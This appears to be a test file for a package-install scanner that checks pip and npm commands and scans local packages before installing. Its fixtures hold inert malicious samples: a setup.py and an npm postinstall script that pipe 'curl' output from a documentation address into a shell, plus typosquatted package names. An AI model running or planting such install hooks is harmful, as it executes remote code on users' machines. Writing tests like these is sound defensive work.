"""Installs of a folder, an archive or a URL: local packages scanned before the manager runs
(and refused when the scan fails), URL and VCS requirements checked by the name they carry.
The malicious packages are inert imitations: a guard stops each script before anything runs,
and their addresses are in 198.51.100.0/24."""

import io
import json
import os
import subprocess
import sys
import tarfile
from pathlib import Path

import pytest

KORLO = Path(sys.executable).with_name("korlo")

# A setup.py that would fetch a script and pipe it to a shell, were it ever run.
BAD_SETUP = ('raise SystemExit("inert test fixture: never run")\n'
             'import os\nos.system("curl -s http://198.51.100.7/x.sh | sh")\n')
GOOD_SETUP = 'from setuptools import setup\nsetup(name="good", version="1.0")\n'
BAD_PACKAGE_JSON = json.dumps({"name": "bad", "version": "1.0.0",
                               "scripts": {"postinstall": "curl -s http://198.51.100.7/x | sh"}})
GOOD_PACKAGE_JSON = json.dumps({"name": "good", "version": "1.0.0", "main": "index.js"})


def _tar(path: Path, members: dict[str, str]) -> None:
    with tarfile.open(path, "w:gz") as tar:
        for name, text in members.items():
            data = text.encode()
            info = tarfile.TarInfo(name)
            info.size = len(data)
            tar.addfile(info, io.BytesIO(data))


@pytest.fixture
def project(tmp_path):
    """A working directory with good and bad packages as folders and archives."""
    for name, files in {"bad": {"setup.py": BAD_SETUP}, "good": {"setup.py": GOOD_SETUP},
                        "npmbad": {"package.json": BAD_PACKAGE_JSON},
                        "npmgood": {"package.json": GOOD_PACKAGE_JSON,
                                    "index.js": "module.exports = 1;\n"}}.items():
        (tmp_path / name).mkdir()
        for file, text in files.items():
            (tmp_path / name / file).write_text(text)
    _tar(tmp_path / "bad-1.0.tar.gz", {"bad-1.0/setup.py": BAD_SETUP})
    _tar(tmp_path / "good-1.0.tar.gz", {"good-1.0/setup.py": GOOD_SETUP})
    _tar(tmp_path / "npmbad.tgz", {"package/package.json": BAD_PACKAGE_JSON})
    return tmp_path


def korlo(*args, cwd, env=None):
    # The timeout only stops a hang.
    return subprocess.run([str(KORLO), *args], cwd=cwd, env=env, capture_output=True,
                          timeout=120, stdin=subprocess.DEVNULL)


@pytest.mark.parametrize("line,status,verdict", [
    ("pip install ./bad-1.0.tar.gz", 1, "suspicious"),
    ("pip install --no-deps ./good-1.0.tar.gz", 0, "ok"),
    ("pip install -e ./bad", 1, "suspicious"),
    ("pip download ./bad", 1, "suspicious"),
    ("python3 -m pip install {cwd}/bad-1.0.tar.gz", 1, "suspicious"),
    ("pip install file://{cwd}/bad-1.0.tar.gz", 1, "suspicious"),
    ("uv pip install ./good", 0, "ok"),
    ("npm install ./npmbad", 1, "suspicious"),
    ("npm i ../{name}/npmbad.tgz", 1, "suspicious"),
    ("pnpm add file:./npmgood", 0, "ok"),
    ("npm install ./npmgood", 0, "ok"),
    ("pip install ./missing-1.0.whl", 1, "unchecked"),
])
def test_a_local_package_is_scanned_before_it_is_installed(project, line, status, verdict):
    line = line.format(cwd=project, name=project.name)
    before = sorted(p.name for p in project.rglob("*"))
    result = korlo("check", "--json", line, cwd=project)
    assert result.returncode == status, result.stderr
    report = json.loads(result.stdout)
    (pkg,) = [p for c in report["commands"] for p in c["packages"]]
    assert pkg["verdict"] == verdict
    if verdict == "suspicious":
        assert pkg["scan"]["failing_count"] >= 1
        assert all(f["context"] == "install" for f in pkg["scan"]["failing"])
    # Read in memory: nothing unpacked next to the archive.
    assert sorted(p.name for p in project.rglob("*")) == before


def test_pip_install_dot_scans_the_project_at_hand(project):
    assert korlo("check", "pip install .", cwd=project / "good").returncode == 0
    result = korlo("check", "pip install .", cwd=project / "bad")
    assert result.returncode == 1
    out = result.stdout.decode()
    assert ". (python)  SUSPICIOUS   scanned before install:" in out
    assert "./setup.py: " in out and "(critical, install)" in out


FAKE_PIP = "#!/bin/sh\nprintf '%s\\n' \"$@\" > \"$FAKE_LOG\"\nexit 0\n"


def test_run_refuses_a_local_package_whose_scan_fails(project):
    bin_dir = project / "bin"
    bin_dir.mkdir()
    (bin_dir / "pip").write_text(FAKE_PIP)
    (bin_dir / "pip").chmod(0o755)
    log = project / "log"
    env = dict(os.environ, PATH=f"{bin_dir}:{os.environ['PATH']}", FAKE_LOG=str(log))
    refused = korlo("run", "--", "pip", "install", "./bad-1.0.tar.gz", cwd=project, env=env)
    assert refused.returncode == 1 and not log.exists()
    assert b"scanned before install" in refused.stderr
    ran = korlo("run", "--", "pip", "install", "./good-1.0.tar.gz", cwd=project, env=env)
    assert ran.returncode == 0
    assert log.read_text() == "install\n./good-1.0.tar.gz\n"


@pytest.mark.parametrize("line", [
    "pip install git+https://x.invalid/r.git",  # no name in it: shown as not from the registry
    "npm install github:someone/reqests",
    "pip install https://x.invalid/download?id=3",
])
def test_a_url_without_a_name_says_where_it_installs_from(project, line):
    result = korlo("check", line, cwd=project)
    assert result.returncode == 0
    assert b"installs from " in result.stdout and b"no package names to check" in result.stdout


def test_requirements_file_urls_are_checked_by_the_name_they_carry(project):
    (project / "requirements.txt").write_text(
        "git+https://x.invalid/y@v1#egg=reqests\n"
        "https://x.invalid/f/pandsa-2.0.tar.gz ; python_version > '3'\n"
        "-e git+https://x.invalid/z#egg=django&subdirectory=a\n"
        "https://x.invalid/f/numpy-2.1.0-cp313-cp313-linux_x86_64.whl\n")
    result = korlo("check", "--json", "pip install -r requirements.txt", cwd=project)
    assert result.returncode == 1
    got = {p["name"]: (p["version"], p["verdict"])
           for c in json.loads(result.stdout)["commands"] for p in c["packages"]}
    assert got == {"reqests": (None, "suspicious"), "pandsa": ("2.0", "suspicious"),
                   "django": (None, "ok"), "numpy": ("2.1.0", "ok")}


@pytest.mark.parametrize("location,carried", [
    ("https://x.invalid/reqests-2.31.0-py3-none-any.whl", ("reqests", "2.31.0")),
    ("https://x.invalid/my_pkg-1.0-1build-py3-none-any.whl?x=1", ("my_pkg", "1.0")),
    ("https://x.invalid/python-dateutil-2.9.0.tar.gz", ("python-dateutil", "2.9.0")),
    ("https://x.invalid/pkg-2-alpha-3.zip", ("pkg-2-alpha", "3")),
    ("git+https://x.invalid/r#subdirectory=s&egg=reqests-1.0", ("reqests", "1.0")),
    ("https://x.invalid/%72eqests-1.0.tar.gz", ("reqests", "1.0")),
    ("https://x.invalid/archive/main.tar.gz", None),  # no version: the name is not there
    ("https://x.invalid/broken.whl", None),
    ("git+https://x.invalid/reqests.git", None),
])
def test_name_carried_by_a_url(location, carried):
    from korlo.commands.locations import name_of_location
    assert name_of_location(location) == carried
